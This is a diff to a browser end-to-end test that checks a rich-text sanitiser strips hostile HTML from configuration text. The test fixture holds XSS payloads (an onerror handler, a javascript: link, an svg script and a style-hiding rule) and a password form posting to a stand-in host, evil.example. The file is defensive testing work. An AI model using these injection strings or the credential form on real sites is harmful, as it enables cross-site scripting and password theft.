@@ -204,7 +204,10 @@ test('a company from settle-in to staff, its notices, the owner\'s profile and s
   expect(errors).toEqual([])
 })
 
-test('a hostile configuration text is drawn without its scripts, frames, forms, handlers and javascript: links', async ({ page, standin }) => {
+test('a hostile configuration text is drawn without its scripts, frames, forms, styles, handlers and javascript: links', async ({ page, standin, cspExpected }) => {
+  // The page's policy also refuses the text's inline handlers and style sheet while the sanitiser parses it in its
+  // inert document; those reports are expected here, and nothing else may be reported.
+  cspExpected.push(/^\[csp-violation\] (script-src-attr|style-src-elem) blocked inline at \S*\/assets\/richText-[\w-]+\.js:/)
   const errors = watchErrors(page)
   const dialogs: string[] = []
   page.on('dialog', (d) => {
@@ -218,7 +221,7 @@ test('a hostile configuration text is drawn without its scripts, frames, forms, 
     '<img src="/nothing.png" onerror="window.__pwned = 4">',
     '<a class="bad" href="javascript:alert(5)">点我</a><a class="good" href="https://example.com/help">帮助</a>',
     '<svg><script>window.__pwned = 6</script></svg>',
-    '<form action="https://elsewhere.example/steal"><input name="password"></form>',
+    '<form action="https://evil.example/"><input name="password"><button>提交</button></form><style>h3 { display: none }</style>',
   ].join('')
   await page.route(/\/system\/api\/config\/get\/(aboutUs|registerAgreement)$/, (route) =>
     route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify({ success: true, data: hostile, errCode: 0, errMessage: '' }) }),
@@ -241,7 +244,7 @@ test('a hostile configuration text is drawn without its scripts, frames, forms, 
     await expect(text.locator('h3')).toHaveText('关于我们')
     await expect(text.locator('a.good')).toHaveAttribute('href', 'https://example.com/help')
     const html = await text.innerHTML()
-    expect(html, route).not.toMatch(/<script|<iframe|<form|<input|onerror|onclick|javascript:/i)
+    expect(html, route).not.toMatch(/<script|<iframe|<form|<input|<style|onerror|onclick|javascript:/i)
     await text.locator('p').click()
     await text.locator('a.bad').click()
     await page.waitForTimeout(300)
